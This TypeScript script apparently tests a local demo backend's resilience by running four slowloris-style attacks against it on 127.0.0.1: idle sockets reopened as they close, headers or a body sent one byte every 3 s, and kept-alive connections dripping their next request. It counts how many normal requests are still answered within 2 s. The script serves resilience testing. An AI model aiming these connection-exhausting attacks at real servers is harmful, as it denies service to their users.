import http from 'node:http';
import net from 'node:net';

import { MAX_CONEXIONES, startDemoServer } from './server';

/**
 * `npx tsx demo/asedio.ts`: one greedy client against the demo backend, four ways, each while a
 * normal client asks every 250 ms on a fresh connection; prints how many of its requests were
 * answered within 2 s. Everything comes from 127.0.0.1, so no share per address can help.
 */

const INTERVALO_MS = 250;
const PLAZO_MS = 2000;
const DURACION_MS = Number(process.env.ASEDIO_MS ?? 15_000);
const GOTEO_MS = 3000;
const CABECERA = 'GET /api/youtube?Envivo=0 HTTP/1.1\r\nHost: demo\r\n';

/** Starts an attack on `port`; it keeps the sockets it has open in `sockets` and stops once `sigue()` is false. */
type Ataque = (port: number, sockets: Set<net.Socket>, sigue: () => boolean) => void;

function abrir(port: number, sockets: Set<net.Socket>, alAbrir?: (s: net.Socket) => void) {
  const s = net.connect(port, '127.0.0.1');
  sockets.add(s);
  s.on('error', () => undefined);
  s.once('connect', () => alAbrir?.(s));
  s.once('close', () => sockets.delete(s));
  return s;
}

/** A byte every 3 s: first `texto`, then a header value that never ends. */
function gotear(s: net.Socket, texto: string) {
  let i = 0;
  const t = setInterval(
    () => (s.destroyed ? clearInterval(t) : s.write(texto[i++] ?? 'a')),
    GOTEO_MS,
  );
  s.once('close', () => clearInterval(t));
}

const ATAQUES: Record<string, Ataque> = {
  'idle sockets reopened as they close': (port, sockets, sigue) => {
    const uno = () => {
      if (!sigue()) return;
      abrir(port, sockets).once('close', uno);
    };
    for (let i = 0; i < MAX_CONEXIONES; i++) uno();
  },
  '1,000 sockets sending headers a byte per 3 s': (port, sockets) => {
    for (let i = 0; i < MAX_CONEXIONES; i++)
      abrir(port, sockets, (s) => gotear(s, `${CABECERA}X-R: `));
  },
  'GET with Content-Length 1e9, body a byte per 3 s': (port, sockets) => {
    for (let i = 0; i < MAX_CONEXIONES; i++) {
      abrir(port, sockets, (s) => {
        s.write(`${CABECERA}Content-Length: 1000000000\r\n\r\n`);
        gotear(s, '');
      });
    }
  },
  'kept-alive connections dripping their next request': (port, sockets) => {
    for (let i = 0; i < MAX_CONEXIONES; i++) {
      abrir(port, sockets, (s) => {
        s.write(`${CABECERA}\r\n`);
        s.once('data', () => gotear(s, `${CABECERA}X-R: `));
      });
    }
  },
};

/** One request of the normal client on a fresh connection: answered in time or not. */
function pedir(port: number): Promise<boolean> {
  return new Promise((ok) => {
    const req = http.get(
      { host: '127.0.0.1', port, path: '/api/youtube?Envivo=0', agent: false, timeout: PLAZO_MS },
      (res) => {
        res.resume();
        res.on('end', () => ok(res.statusCode === 200));
        res.on('error', () => ok(false));
      },
    );
    req.on('timeout', () => req.destroy());
    req.on('error', (e) => {
      if (process.env.ASEDIO_DEPURAR) console.log(e.message);
      ok(false);
    });
  });
}

async function principal() {
  const solo = process.env.ASEDIO_SOLO;
  for (const [nombre, ataque] of Object.entries(ATAQUES)) {
    if (solo && !nombre.includes(solo)) continue;
    const demo = await startDemoServer();
    const sockets = new Set<net.Socket>();
    let activo = true;
    ataque(demo.port, sockets, () => activo);
    const pedidos: Promise<boolean>[] = [];
    const fin = Date.now() + DURACION_MS;
    while (Date.now() < fin) {
      pedidos.push(pedir(demo.port));
      await new Promise((ok) => setTimeout(ok, INTERVALO_MS));
    }
    const respondidos = (await Promise.all(pedidos)).filter(Boolean).length;
    activo = false;
    for (const s of sockets) s.destroy();
    await demo.close();
    console.log(`${nombre}: ${respondidos} of ${pedidos.length} answered within ${PLAZO_MS} ms`);
  }
}

void principal();
